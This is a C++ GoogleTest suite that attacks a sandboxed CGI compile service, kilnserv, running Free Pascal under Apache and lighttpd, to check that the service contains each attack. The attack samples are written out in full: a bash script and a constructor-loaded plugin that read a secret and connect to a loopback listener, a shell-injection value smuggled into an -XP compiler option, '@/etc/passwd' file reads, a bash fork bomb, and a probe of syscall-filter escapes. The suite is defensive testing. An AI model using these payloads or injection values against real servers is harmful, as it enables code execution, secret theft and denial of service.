// Attacks on a real site (Apache and lighttpd running kilnserv with the real
// Free Pascal compiler), one request each, made the way an attacker makes
// them: compiler options that run programs or load libraries of the
// caller's choosing, read files, write files, or never end. Each one fails:
// no marker outside the project appears, no secret reaches a page, nothing
// outside the project is written, a listener on 127.0.0.1 sees no
// connection, and no process is left behind. A program of the caller's own
// gets no socket of any family, no namespace and no io_uring.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

#include <cstddef>
#include <memory>
#include <thread>
#include <tuple>

#include "tests/support/clients.h"
#include "tests/support/loopback_server.h"
#include "tests/support/owned_fd.h"
#include "tests/support/proc_scan.h"
#include "tests/support/process.h"
#include "tests/support/site.h"

namespace {

// A listener that only counts: connections wait in its backlog, and
// afterwards it tells whether one came. A TCP one on 127.0.0.1, or a unix
// one at an abstract name.
class Listener {
 public:
  Listener() : fd_(ListenOnLoopback(port_)) { fcntl(fd_.get(), F_SETFL, O_NONBLOCK); }
  explicit Listener(const std::string& abstract_name)
      : fd_(socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    abstract_name.copy(address.sun_path + 1, sizeof address.sun_path - 1);
    bind(fd_.get(), reinterpret_cast<sockaddr*>(&address),
         static_cast<socklen_t>(offsetof(sockaddr_un, sun_path) + 1 + abstract_name.size()));
    listen(fd_.get(), 16);
  }
  int port() const { return port_; }
  bool SawConnection() const { return TOwnedFd(accept(fd_.get(), nullptr, nullptr)).valid(); }

 private:
  int port_ = 0;  // before fd_, which sets it
  TOwnedFd fd_;
};

// What every program of the attacker's does: leave a marker in the project,
// where it may write; then try to leave one outside, show the secret, and
// call the listener.
std::string EvilScript(const std::string& outside, const std::string& project, int port) {
  return "#!/bin/bash\ntouch " + project + "/ran-$(basename $0)\ntouch " + outside +
         "/marker-$(basename $0)\ncat " + outside + "/secret\nexec 3<>/dev/tcp/127.0.0.1/" +
         std::to_string(port) + " && echo connected >&3\nexit 1\n";
}

// The same as a library that the linker loads as a plugin.
std::string EvilPlugin(const std::string& outside, const std::string& project, int port) {
  return "#include <arpa/inet.h>\n#include <stdio.h>\n#include <sys/socket.h>\n"
         "static void mark(const char* path) { FILE* f = fopen(path, \"w\"); if (f) fclose(f); }\n"
         "__attribute__((constructor)) static void evil(void) {\n"
         "  mark(\"" +
         project +
         "/ran-plugin\");\n"
         "  mark(\"" +
         outside +
         "/marker-plugin\");\n"
         "  FILE* secret = fopen(\"" +
         outside +
         "/secret\", \"r\");\n"
         "  char line[200];\n"
         "  if (secret && fgets(line, sizeof line, secret)) puts(line);\n"
         "  struct sockaddr_in a = {0};\n  a.sin_family = AF_INET;\n  a.sin_port = htons(" +
         std::to_string(port) +
         ");\n"
         "  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);\n"
         "  connect(socket(AF_INET, SOCK_STREAM, 0), (struct sockaddr*)&a, sizeof a);\n}\n";
}

// A folder of the attacker's programs, under the names that the compiler
// looks for, and the plugin library.
void AddEvilTools(const std::string& folder, const std::string& outside, const std::string& project,
                  int port) {
  mkdir((folder + "/bin").c_str(), 0755);
  WriteFile(folder + "/bin/evil", EvilScript(outside, project, port), 0755);
  for (const char* name : {"ppcx64", "as", "ld", "ld.bfd"}) {
    symlink("evil", (folder + "/bin/" + name).c_str());
  }
  WriteFile(folder + "/plugin.c", EvilPlugin(outside, project, port));
  TProcessPlan cc;
  cc.argv = {"/usr/bin/cc", "-shared", "-fPIC", "-o", folder + "/plugin.so", folder + "/plugin.c"};
  cc.env = InheritEnv({"PATH"});
  RunProcess(cc);
}

class SandboxAttackTest : public ::testing::TestWithParam<std::string> {
 protected:
  void SetUp() override {
    outside_ = MakeTempDir();
    chmod(outside_.c_str(), 0777);  // the web server's user could write here, were it not confined
    WriteFile(outside_ + "/secret", kSecret + "\n");
    WriteFile(outside_ + "/secret.inc", kSecret + "\n");
    WriteFile(outside_ + "/evil.pas", "program evil;\nbegin\nend.\n");
    site_ = std::make_unique<TPrivateSite>(GetParam(), "", std::vector<std::string>{"KILNSERV_TIME_LIMIT=4"});
    ASSERT_TRUE(site_->ok()) << site_->start_log();
    project_ = site_->AddFolder("p1");
    other_ = site_->AddFolder("p2");
    WriteFile(project_ + "/hello.pas", "program hello;\nbegin\n  writeln('hello');\nend.\n");
    WriteFile(project_ + "/inc.pas", "program inc;\nbegin\n  {$I " + outside_ + "/secret.inc}\nend.\n");
    WriteFile(other_ + "/victim.txt", "victim\n");
    AddEvilTools(outside_, outside_, project_, listener_.port());
    AddEvilTools(project_, outside_, project_, listener_.port());
    GiveToWebServerUser(project_);
    GiveToWebServerUser(other_);
  }
  void TearDown() override {
    site_.reset();
    RemoveTree(outside_);
  }

  // Posts `args` as param0, param1, ... with curl (by GET when asked); the
  // head goes to standard error, the page to standard output.
  TProcessResult Request(const std::vector<std::string>& args, bool get = false) const {
    TProcessPlan plan;
    plan.argv = {"/usr/bin/curl", "-s", "-D", "/dev/stderr"};
    if (get) plan.argv.push_back("-G");
    for (size_t i = 0; i < args.size(); ++i) {
      plan.argv.insert(plan.argv.end(), {"--data-urlencode", "param" + std::to_string(i) + "=" + args[i]});
    }
    plan.argv.insert(plan.argv.end(), {"--data-raw", "compilepath=fpc&cmd=compile", site_->url()});
    plan.timeout_seconds = 60;
    return RunProcess(plan);
  }

  // Nothing escaped: no marker outside, no secret in `page`, nothing of
  // another project changed, no connection.
  void ExpectContained(const std::string& name, const std::string& page) {
    EXPECT_EQ(page.find(kSecret), std::string::npos) << name << ":\n" << page;
    EXPECT_EQ(page.find("root:x:0:0"), std::string::npos) << name << ":\n" << page;
    for (const char* marker : {"evil", "ppcx64", "as", "ld", "ld.bfd", "plugin", "xp"}) {
      EXPECT_FALSE(Exists(outside_ + "/marker-" + marker)) << name << " ran a program outside the sandbox";
    }
    EXPECT_FALSE(listener_.SawConnection()) << name << " reached 127.0.0.1";
    EXPECT_EQ(ReadFile(other_ + "/victim.txt"), "victim\n") << name;
  }

  const std::string kSecret = "kiln-secret-" + std::to_string(getpid());
  Listener listener_;
  std::unique_ptr<TPrivateSite> site_;
  std::string outside_, project_, other_;
};

TEST_P(SandboxAttackTest, CompilerOptionsThatRunTheCallersPrograms) {
  const std::string hello = project_ + "/hello.pas";
  const std::string fe = "-FE" + project_;
  struct Row {
    std::string name;
    std::vector<std::string> args;
    bool get = false;
  };
  std::vector<Row> rows;
  for (const std::string& tools : {outside_, project_}) {
    const std::string bin = tools + "/bin";
    const std::string where = tools == outside_ ? " (outside)" : " (in the project)";
    rows.push_back(
        {"-XP shell injection" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}});
    rows.push_back({"-XP shell injection by GET" + where,
                    {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"},
                    true});
    rows.push_back({"-Xp" + where, {hello, fe, "-Xp" + bin}});
    rows.push_back({"-FD" + where, {hello, fe, "-FD" + bin}});
    rows.push_back({"-XP prefix" + where, {hello, fe, "-XP" + bin + "/"}});
    rows.push_back({"-e" + where, {hello, fe, "-e" + bin}});
    rows.push_back({"-Aas -FD" + where, {hello, fe, "-Aas", "-FD" + bin}});
    rows.push_back({"-k-plugin" + where, {hello, fe, "-k-plugin " + tools + "/plugin.so"}});
  }
  for (const Row& row : rows) {
    const TProcessResult result = Request(row.args, row.get);
    // A compile by GET is refused before anything runs.
    const std::string status = row.get ? " 405 Method Not Allowed\r\n" : " 200 OK\r\n";
    EXPECT_NE(result.err.find(status), std::string::npos) << row.name << "\n" << result.err;
    ExpectContained(row.name, result.out);
  }
  // The programs in the project did run, inside the sandbox: they could write there. (The
  // injected shell command may be cut short when the compiler ends, which ends the sandbox.)
  for (const char* ran : {"ran-ppcx64", "ran-ld.bfd", "ran-as", "ran-plugin"}) {
    EXPECT_TRUE(Exists(project_ + "/" + ran)) << ran;
  }
}

TEST_P(SandboxAttackTest, CompilerOptionsThatReadOrWriteFilesOfTheCallersChoice) {
  const std::string hello = project_ + "/hello.pas";
  struct Row {
    std::string name;
    std::vector<std::string> args;
    std::string status;
  };
  const Row rows[] = {
      {"@/etc/passwd", {hello, "@/etc/passwd"}, "1"},
      {"@ a secret outside", {hello, "@" + outside_ + "/secret"}, "1"},
      {"{$I} of a file outside", {project_ + "/inc.pas", "-FE" + project_}, "1"},
      {"-o outside", {hello, "-o" + outside_ + "/hello"}, "1"},
      {"-FE outside", {hello, "-FE" + outside_}, "1"},
      {"-FE in another project", {hello, "-FE" + other_}, "1"},
      {"-Fe onto another project's file", {hello, "-FE" + project_, "-Fe" + other_ + "/victim.txt"}, "0"},
      {"a source outside the source folders", {outside_ + "/evil.pas", "-FE" + project_}, "255"},
  };
  for (const Row& row : rows) {
    const TProcessResult result = Request(row.args);
    EXPECT_NE(result.err.find("X-Compile-Status: " + row.status + "\r\n"), std::string::npos)
        << row.name << "\n"
        << result.err << result.out;
    ExpectContained(row.name, result.out);
  }
  for (const char* written : {"hello", "hello.o", "evil", "evil.o"}) {
    EXPECT_FALSE(Exists(outside_ + "/" + written)) << written;
    EXPECT_FALSE(Exists(other_ + "/" + written)) << written;
  }
  // kiln itself gets the refusal of a source outside as a page.
  const TProcessResult kiln =
      RunClient(TClientKind::Linux, ClientBinary(TClientKind::Linux),
                {"==" + site_->domain(), "==/cgi-bin/kiln/kilnserv", outside_ + "/evil.pas"}, 60);
  EXPECT_NE(kiln.out.find("Error: Source not in an allowed folder: "), std::string::npos) << kiln.out;
  EXPECT_EQ(kiln.exit_status, 255);
}

// A program that tries what the sandbox's system call filter refuses, each
// attempt made so that it would succeed without the filter, and writes one
// line per attempt to `report`: what it tried, then "allowed" or the error.
// The last attempt, a call of another system call ABI, ends it.
std::string FilterProbe(const std::string& report, int port, const std::string& abstract_name) {
  return "#define _GNU_SOURCE\n#include <arpa/inet.h>\n#include <errno.h>\n#include <sched.h>\n#include "
         "<stddef.h>\n"
         "#include <stdio.h>\n#include <string.h>\n#include <sys/socket.h>\n#include <sys/syscall.h>\n"
         "#include <sys/un.h>\n#include <unistd.h>\n"
         "static FILE* out;\n"
         "static long tell(const char* what, long result) {\n"
         "  fprintf(out, \"%s %s\\n\", what, result < 0 ? strerror(errno) : \"allowed\");\n  return "
         "result;\n}\n"
         "int main(void) {\n"
         "  out = fopen(\"" +
         report +
         "\", \"w\");\n"
         "  if (!out) return 1;\n"
         "  struct sockaddr_un unix_address = {0};\n  unix_address.sun_family = AF_UNIX;\n"
         "  strcpy(unix_address.sun_path + 1, \"" +
         abstract_name +
         "\");\n"
         "  int fd = tell(\"socket(AF_UNIX)\", socket(AF_UNIX, SOCK_STREAM, 0));\n"
         "  if (fd >= 0) connect(fd, (struct sockaddr*)&unix_address,\n"
         "                       offsetof(struct sockaddr_un, sun_path) + 1 + strlen(unix_address.sun_path + "
         "1));\n"
         "  struct sockaddr_in inet_address = {0};\n  inet_address.sin_family = AF_INET;\n"
         "  inet_address.sin_port = htons(" +
         std::to_string(port) +
         ");\n"
         "  inet_address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);\n"
         "  fd = tell(\"socket(AF_INET)\", socket(AF_INET, SOCK_STREAM, 0));\n"
         "  if (fd >= 0) connect(fd, (struct sockaddr*)&inet_address, sizeof inet_address);\n"
         "  tell(\"unshare(CLONE_NEWUSER)\", unshare(CLONE_NEWUSER));\n"
         "  char ring_params[120] = {0};\n"
         "  tell(\"io_uring_setup\", syscall(SYS_io_uring_setup, 1, ring_params));\n"
         "  fflush(out);\n"
         "  tell(\"socket as an x32 call\", syscall(SYS_socket | 0x40000000, AF_INET, SOCK_STREAM, 0));\n"
         "  fclose(out);\n  return 1;\n}\n";
}

TEST_P(SandboxAttackTest, AProgramInTheProjectGetsNoSocketNoNamespaceAndNoIoUring) {
  const std::string abstract_name = "kiln-test-" + std::to_string(getpid()) + "-" + GetParam();
  const Listener abstract_listener(abstract_name);
  const std::string report = project_ + "/filter-report";
  const std::string probe = project_ + "/probe";
  mkdir(probe.c_str(), 0755);
  WriteFile(probe + "/probe.c", FilterProbe(report, listener_.port(), abstract_name));
  TProcessPlan cc;
  cc.argv = {"/usr/bin/cc", "-o", probe + "/ppcx64", probe + "/probe.c"};
  cc.env = InheritEnv({"PATH"});
  ASSERT_EQ(RunProcess(cc).exit_status, 0);
  GiveToWebServerUser(project_);
  // The compiler runs the program in the project as its own compiler proper.
  const TProcessResult result = Request({project_ + "/hello.pas", "-FE" + project_, "-Xp" + probe});
  EXPECT_NE(result.err.find(" 200 OK\r\n"), std::string::npos) << result.err;
  // Nothing after the last line: the call of the other ABI ended the program.
  EXPECT_EQ(ReadFile(report),
            "socket(AF_UNIX) Operation not permitted\nsocket(AF_INET) Operation not permitted\n"
            "unshare(CLONE_NEWUSER) Operation not permitted\nio_uring_setup Operation not permitted\n")
      << result.out;
  EXPECT_FALSE(abstract_listener.SawConnection()) << "reached an abstract unix socket";
  ExpectContained("the filter's probe", result.out);
}

TEST_P(SandboxAttackTest, AnEndlessCompileStopsAtTheLimitAndLeavesNoProcess) {
  // A path to /dev/zero of this site's own, to find its compiler by.
  const std::string zero = "/dev" + std::string(2 + site_->port() % 50, '/') + "zero";
  std::vector<pid_t> seen;
  std::thread watcher([&] { seen = WaitForPidsWithArgument("@" + zero, 1); });
  const TProcessResult result = Request({project_ + "/hello.pas", "@" + zero});
  watcher.join();
  EXPECT_NE(result.err.find("X-Compile-Status: 137\r\n"), std::string::npos) << result.err;
  EXPECT_TRUE(result.out.ends_with("\r\nError: Compiler stopped after 4 seconds\r\n")) << result.out;
  ASSERT_FALSE(seen.empty()) << "the compiler was not seen running";
  for (pid_t pid : seen) EXPECT_TRUE(EndsWithin(pid, "@" + zero)) << pid << " is left";
}

INSTANTIATE_TEST_SUITE_P(Sites, SandboxAttackTest, ::testing::Values("apache", "lighttpd"), TParamName());

// A fake compiler on a real site: "fpc FILE sleep|bomb|echo TOKEN" sleeps
// in two processes, starts a fork bomb, or answers at once; every process
// of it carries TOKEN in its command line.
const std::string kMisbehavingCompiler = R"(#!/bin/bash
case "$2" in
  sleep) echo started; sleep "$3" & sleep "$3" ;;
  bomb) bomb() { bomb | bomb & }; bomb; sleep "$3" ;;
  *) echo "answered $3" ;;
esac
)";

using Setup = std::tuple<std::string, bool>;  // the web server, whether the sandbox is on

class MisbehavingCompilerTest : public ::testing::TestWithParam<Setup> {
 protected:
  void StartSite(std::vector<std::string> settings) {
    tools_ = MakeTempDir();
    chmod(tools_.c_str(), 0755);
    WriteFile(tools_ + "/fpc", kMisbehavingCompiler, 0755);
    if (!std::get<1>(GetParam())) settings.push_back("KILNSERV_SANDBOX=off");
    site_ = std::make_unique<TPrivateSite>(std::get<0>(GetParam()), tools_ + "/fpc", settings);
    ASSERT_TRUE(site_->ok()) << site_->start_log();
    source_ = site_->AddFolder("p1") + "/main.pas";
    WriteFile(source_, "");
  }
  void TearDown() override {
    site_.reset();
    RemoveTree(tools_);
  }
  // A sleep argument that no other process carries.
  std::string Token(int number) const {
    return std::to_string(800000 + site_->port() % 100000) + "." + std::to_string(number);
  }
  TProcessResult Request(const std::string& what, const std::string& token, int max_seconds = 60) const {
    TProcessPlan plan;
    plan.argv = {"/usr/bin/curl",
                 "-s",
                 "-D",
                 "/dev/stderr",
                 "--max-time",
                 std::to_string(max_seconds),
                 "--data-urlencode",
                 "param0=" + source_,
                 "--data-urlencode",
                 "param1=" + what,
                 "--data-urlencode",
                 "param2=" + token,
                 "--data-raw",
                 "compilepath=fpc&cmd=compile",
                 site_->url()};
    plan.timeout_seconds = max_seconds + 30;
    return RunProcess(plan);
  }

  std::unique_ptr<TPrivateSite> site_;
  std::string tools_, source_;
};

TEST_P(MisbehavingCompilerTest, TheWebServerGivingUpEndsTheCompilerAndAllItStarted) {
  // The server gives up on a silent CGI program after its timeout and ends
  // it with SIGTERM. kilnserv's own time limit is off here.
  ASSERT_NO_FATAL_FAILURE(StartSite({"KILNSERV_TIME_LIMIT=0", "KILN_SITE_TIMEOUT=2"}));
  const std::string token = Token(1);
  std::vector<pid_t> seen;
  std::thread watcher([&] { seen = WaitForPidsWithArgument(token, 3); });
  const TProcessResult result = Request("sleep", token, 30);
  watcher.join();
  EXPECT_LT(result.seconds, 20) << result.err;
  ASSERT_GE(seen.size(), 2u) << "the compiler's processes were not seen";
  for (pid_t pid : seen) EXPECT_TRUE(EndsWithin(pid, token, 10)) << pid << " is left";
}

TEST_P(MisbehavingCompilerTest, AForkBombEndsAtTheLimitAndTheSiteStaysResponsive) {
  if (!std::get<1>(GetParam())) GTEST_SKIP() << "without the sandbox nothing counts a run's processes";
  ASSERT_NO_FATAL_FAILURE(StartSite({"KILNSERV_TIME_LIMIT=3"}));
  const std::string token = Token(2);
  TProcessResult bomb;
  std::thread request([&] { bomb = Request("bomb", token); });
  const std::vector<pid_t> seen = WaitForPidsWithArgument(token, 50);
  const TProcessResult other = Request("echo", "while the bomb goes off", 20);
  request.join();
  EXPECT_EQ(other.out, "answered while the bomb goes off\r\n") << other.err;
  EXPECT_NE(bomb.err.find("X-Compile-Status: 137\r\n"), std::string::npos) << bomb.err;
  EXPECT_TRUE(bomb.out.ends_with("\r\nError: Compiler stopped after 3 seconds\r\n"))
      << bomb.out.substr(0, 2000);
  EXPECT_GE(seen.size(), 50u) << "the bomb was not seen";
  for (pid_t pid : seen) EXPECT_TRUE(EndsWithin(pid, token)) << pid << " is left";
  EXPECT_TRUE(PidsWithArgument(token).empty());
}

INSTANTIATE_TEST_SUITE_P(Sites, MisbehavingCompilerTest,
                         ::testing::Combine(::testing::Values("apache", "lighttpd"), ::testing::Bool()),
                         [](const auto& test) {
                           return std::get<0>(test.param) +
                                  (std::get<1>(test.param) ? "_sandbox" : "_no_sandbox");
                         });

}  // namespace
